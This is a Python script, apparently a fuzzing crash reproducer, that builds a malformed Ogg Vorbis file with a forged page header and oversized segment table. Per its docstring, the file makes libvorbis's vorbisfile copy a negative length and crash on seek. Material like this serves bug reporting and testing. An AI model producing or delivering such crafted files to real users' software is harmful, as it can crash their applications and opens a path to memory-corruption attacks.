#!/usr/bin/env python3
"""Writes a damaged Ogg Vorbis file of the shape the sound decoders' fuzz
target found, on which vorbisfile (libvorbis 1.3.7 over libogg 1.3.5), once
it has played the file to its end and seeks back to its start, copies a
negative length and crashes.

    make_ogg_overlap.py OUT.ogg

Two clips by sox, A (8000 Hz, one channel) and B (22050 Hz, two channels),
each a fifth of a second of a sine tone. The file: A's first two pages (its
headers), B's last page, then a page header of A's stream (sequence 1, no
checksum) whose segment table claims every byte left in the file as its
body, which holds 40 zero bytes, a copy of A's first page, and zero bytes to
the file's end.
"""
import os
import struct
import subprocess
import sys
import tempfile


def pages(data):
    """The pages of an Ogg file, one after the other."""
    out, at = [], 0
    while at < len(data):
        count = data[at + 26]
        length = 27 + count + sum(data[at + 27:at + 27 + count])
        out.append(data[at:at + length])
        at += length
    return out


def clip(folder, name, rate, channels, frequency):
    path = os.path.join(folder, name)
    subprocess.run(["sox", "-q", "-n", "-r", str(rate), "-c", str(channels), "-t", "ogg", path, "synth", "0.2",
                    "sine", str(frequency)], check=True)
    with open(path, "rb") as f:
        return pages(f.read())


def main():
    if len(sys.argv) != 2:
        sys.exit("usage: make_ogg_overlap.py OUT.ogg")
    with tempfile.TemporaryDirectory() as folder:
        a = clip(folder, "a.ogg", 8000, 1, 440)
        b = clip(folder, "b.ogg", 22050, 2, 660)
    serial = struct.unpack("<I", a[0][14:18])[0]
    body = bytes(40) + a[0] + bytes(1988)
    lacing = [255] * (len(body) // 255) + [len(body) % 255]
    header = b"OggS" + bytes([0, 0]) + struct.pack("<qII", 0, serial, 1) + bytes(4) + bytes([len(lacing)] + lacing)
    with open(sys.argv[1], "wb") as f:
        f.write(a[0] + a[1] + b[-1] + header + body)


if __name__ == "__main__":
    main()
